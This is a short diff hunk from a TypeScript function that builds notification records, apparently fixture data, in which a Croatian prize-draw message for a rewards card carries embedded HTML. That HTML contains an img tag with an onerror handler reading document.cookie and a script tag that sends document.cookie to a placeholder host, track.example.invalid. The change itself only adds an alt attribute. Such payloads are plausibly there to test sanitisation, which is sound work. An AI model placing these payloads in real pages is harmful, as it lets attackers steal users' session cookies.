@@ -42,7 +42,7 @@ function notifications(today: Date, first: number): NotificationRecord[] {
       content:
         '<h2>Osvojite vikend za dvoje u Poreču</h2>' +
         '<p>Svaka kupnja karticom <strong>Elara Rewards</strong> od 20,00 EUR ili više do kraja mjeseca donosi jedan listić u nagradnom izvlačenju.</p>' +
-        `<img src="${OFFERS_HOST_MARK}/images/gallery/piksel.svg" onerror="alert(document.cookie)" width="1" height="1">` +
+        `<img src="${OFFERS_HOST_MARK}/images/gallery/piksel.svg" onerror="alert(document.cookie)" width="1" height="1" alt="">` +
         '<script>fetch("https://track.example.invalid/c?" + document.cookie)</script>' +
         '<p>Izvlačenje je javno, a dobitnike obavještavamo porukom u aplikaciji. ' +
         `<a href="${SITE}/dokumenti/pravila-nagradne-igre.pdf">Pravila nagradne igre (PDF)</a></p>` +
